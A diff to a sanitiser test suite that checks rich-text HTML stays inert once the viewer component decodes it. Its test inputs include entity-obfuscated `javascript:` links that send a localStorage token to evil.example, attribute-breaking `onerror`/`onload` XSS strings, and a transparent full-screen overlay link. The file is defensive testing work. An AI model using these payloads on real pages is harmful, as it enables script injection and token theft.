@@ -1,7 +1,9 @@
 import { describe, expect, it } from 'vitest'
 import { readFileSync, readdirSync, statSync } from 'node:fs'
 import { join } from 'node:path'
-import { sanitizeHtml } from '@/utils/sanitize-html'
+import { sanitizeHtml, tappedLink } from '@/utils/sanitize-html'
+import { serverLinkMove } from '@/components/rich-html/rich-html'
+import { allNodes, viewerNodes, type Build, type ViewNode } from '../support/mp-html-reading'
 
 /** What must never survive, however it was written. */
 function assertInert(out: string) {
@@ -45,7 +47,7 @@ describe('rich-text sanitiser: what the pages need is kept', () => {
     ['relative pictures (the description domain is prefixed later)', '<img src="/media/tea.jpg" alt="茶">', '<img src="/media/tea.jpg" alt="茶">'],
     ['a raster data picture', '<img src="data:image/png;base64,iVBORw0KGgo=">', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
     ['links, tables and text with entities', '<a href="https://m.example/x?a=1&amp;b=2">链接</a><table><tr><td>1 &lt; 2</td></tr></table>',
-      '<a href="https://m.example/x?a=1&amp;b=2">链接</a><table><tr><td>1 &lt; 2</td></tr></table>'],
+      '<a href="#" data-href="https://m.example/x?a=1&amp;b=2">链接</a><table><tr><td>1 &lt; 2</td></tr></table>'],
     ['video with a poster', '<video src="https://cdn.example/v.mp4" poster="https://cdn.example/v.jpg" controls></video>',
       '<video src="https://cdn.example/v.mp4" poster="https://cdn.example/v.jpg" controls></video>'],
     ['plain text', '冲泡清香 5 < 6', '冲泡清香 5 &lt; 6'],
@@ -79,5 +81,107 @@ describe('every rich-text view goes through the sanitiser', () => {
       for (const m of src.matchAll(/<mp-html\b(?![^>]*:content)[^>]*>/gs)) offenders.push(`${file}: ${m[0]}`)
     }
     expect(offenders).toEqual([])
+  })
+})
+
+const BUILDS: Build[] = ['h5', 'app']
+const UNSAFE_SCHEME = /(java|vb)script:|data:text/
+/** An address as a scheme test reads it: no blanks or control characters, lower case. */
+const key = (v: string) => v.replace(/[\u0000-\u0020\u007f-\u00a0\u2000-\u200f\u2028\u2029\u3000\ufeff]+/g, '').toLowerCase()
+
+/** What the rich-text component itself makes of the sanitised text must be harmless in both builds. */
+function assertViewerInert(out: string) {
+  for (const build of BUILDS) {
+    for (const node of allNodes(viewerNodes(out, build))) {
+      const attrs = node.attrs ?? {}
+      const addresses = [...Object.entries(attrs).filter(([k]) => k === 'href' || k.includes('src')).map(([, v]) => v ?? ''), ...(node.src ?? [])]
+      for (const a of addresses) expect(key(a), `${build} <${node.name}> ${a}`).not.toMatch(UNSAFE_SCHEME)
+      for (const a of [...(node.src ?? []), ...(node.name === 'img' ? [attrs.src ?? ''] : [])]) expect(a, `${build} media src`).not.toMatch(/["<]/)
+      expect(key(attrs.style ?? ''), `${build} style`).not.toMatch(/position:fixed/)
+      if (node.html) {
+        // the App pastes this markup into its web view
+        const doc = new DOMParser().parseFromString(node.html, 'text/html')
+        const els = Array.from(doc.body.querySelectorAll('*'))
+        expect(els.map((e) => e.tagName.toLowerCase()).filter((t) => t !== 'video' && t !== 'source'), `${build} video markup`).toEqual([])
+        expect(els.flatMap((e) => Array.from(e.attributes).map((a) => a.name)).filter((n) => n.startsWith('on') && n !== 'onplay')).toEqual([])
+      }
+    }
+    const tapped = allNodes(viewerNodes(out, build)).map((n) => tappedLink(n.attrs)).filter((v): v is string => v !== null)
+    for (const t of tapped) expect(key(t)).toMatch(/^(https?:\/\/|\/[^/])/)
+  }
+}
+
+describe('rich-text sanitiser: judged as the rich-text component decodes', () => {
+  const link = (entity: string) => `<p>好茶</p><a href="${entity}avascript://x/%0afetch('//evil.example/?t='+localStorage.token)">查看</a>`
+  it.each([
+    ['&#106x;'], ['&#+106;'], ['&#65642;'], ['&#0x6a;'], ['&# 106;'], ['&#106.5;'], ['&#x1006a;'], ['&#106;'], ['&#x6a;'], ['&amp;#106;'],
+  ])('a link spelled with %s never reads javascript:', (entity) => {
+    const html = link(entity)
+    // the fault: read as it is written today, the component decodes this into a javascript: link
+    if (entity !== '&amp;#106;') expect(allNodes(viewerNodes(html, 'h5')).some((n) => key(n.attrs?.href ?? '').startsWith('javascript:'))).toBe(true)
+    const out = sanitizeHtml(html)
+    assertInert(out)
+    assertViewerInert(out)
+    expect(out).toContain('<a>查看</a>')
+  })
+
+  it.each([
+    ['video src with an entity quote', '<video src="https://cdn.example/v.mp4&quot;><img src=x onerror=alert(1)>"></video>'],
+    ['video src with a raw quote', `<video src='https://cdn.example/v.mp4"><img src=x onerror=alert(1)>'></video>`],
+    ['source src with an entity quote', '<video controls><source src="https://cdn.example/v.mp4&quot;><img src=x onerror=alert(1)>"></video>'],
+    ['source src with a raw quote', `<video controls><source src='v.mp4" onerror="alert(1)'></video>`],
+    ['source src with a numeric quote', '<video><source src="v.mp4&#34;&#62;&#60;img src=x onerror=alert(1)&#62;"></video>'],
+    ['img src with an entity quote', '<img src="x.png&quot;&gt;&lt;img src=x onerror=alert(1)&gt;">'],
+    ['img src with a raw quote', `<img src='x.png"><svg onload=alert(1)>'>`],
+    ['video poster with markup', '<video src="https://cdn.example/v.mp4" poster="p.jpg&quot;><img src=x onerror=alert(1)>"></video>'],
+  ])('%s: the address is dropped', (_n, html) => {
+    const out = sanitizeHtml(html)
+    assertInert(out)
+    assertViewerInert(out)
+    for (const n of allNodes(viewerNodes(out, 'app'))) expect([...(n.src ?? []), n.attrs?.src ?? ''].join('')).not.toMatch(/["'<>]/)
+  })
+
+  it.each([
+    ['a transparent full-screen link', '<a href="https://m.example/x" style="position:fixed;top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:999">x</a><p>正文</p>',
+      '<a href="#" data-href="https://m.example/x" style="top:0;left:0;width:100vw;height:100vh;opacity:0;z-index:999">x</a><p>正文</p>'],
+    ['an escaped, entity-spelled or commented position', '<div style="posit\\69on: FIXED;color:red">a</div><div style="position&colon;fixed">b</div><div style="color:red;/**/position:/**/fixed">c</div>',
+      '<div style="color:red">a</div><div style="fixed">b</div><div style="color:red">c</div>'],
+    ['sticky too; other positions stay', '<div style="position:sticky;top:0">a</div><span style="position:relative;top:2px">b</span>',
+      '<div style="top:0">a</div><span style="position:relative;top:2px">b</span>'],
+  ])('%s', (_n, html, expected) => {
+    const out = sanitizeHtml(html)
+    expect(out).toBe(expected)
+    assertViewerInert(out)
+  })
+
+  it.each(BUILDS)('the %s build reads back exactly what was judged', (build) => {
+    const out = sanitizeHtml('<img src="https://cdn.example/a.jpg?w=1&amp;h=2&amp;amp;x"><p style="font-family:&quot;PingFang SC&quot;">t</p><a href="/pages/details/details?id=7&amp;from=a">d</a>')
+    const nodes = allNodes(viewerNodes(out, build))
+    const img = nodes.find((n) => n.name === 'img') as ViewNode
+    expect(img.attrs?.src).toBe(build === 'h5' ? 'https://cdn.example/a.jpg?w=1&h=2&amp;x' : 'https://cdn.example/a.jpg?w=1&h=2&amp;x')
+    expect(nodes.find((n) => n.name === 'a')?.attrs?.href).toBe('#')
+    expect(tappedLink(nodes.find((n) => n.name === 'a')?.attrs)).toBe('/pages/details/details?id=7&from=a')
+  })
+})
+
+describe('links in server HTML', () => {
+  const tap = (html: string) => {
+    const link = allNodes(viewerNodes(sanitizeHtml(html), 'h5')).find((n) => n.name === 'a')
+    // the component opens what its href names by itself: a link keeps only the inert "#"
+    expect([undefined, '#']).toContain(link?.attrs?.href)
+    return serverLinkMove(link?.attrs)
+  }
+  it.each([
+    ['a web address goes to the web view', '<a href="https://m.example/p?a=1&amp;b=2">x</a>', { path: '/subPackages/pages/webview_page/webview_page', query: { url: 'https://m.example/p?a=1&b=2' } }],
+    ['http too (the web view judges the scheme)', '<a href="http://m.example/">x</a>', { path: '/subPackages/pages/webview_page/webview_page', query: { url: 'http://m.example/' } }],
+    ['an app route goes to the router', '<a href="/subPackages/pages/store_detail/store_detail?id=3">x</a>', '/subPackages/pages/store_detail/store_detail?id=3'],
+    ['mail and phone open nothing', '<a href="mailto:a@b.example">x</a>', null],
+    ['a host without a scheme opens nothing', '<a href="//evil.example/x">x</a>', null],
+    ['a relative file opens nothing', '<a href="next.html">x</a>', null],
+    ['an anchor opens nothing', '<a href="#part2">x</a>', null],
+    ['a link without a value opens nothing', '<a href>x</a>', null],
+    ['a marker written by the server itself is dropped', '<a data-href="https://evil.example/">x</a>', null],
+  ])('%s', (_n, html, move) => {
+    expect(tap(html)).toEqual(move)
   })
 })
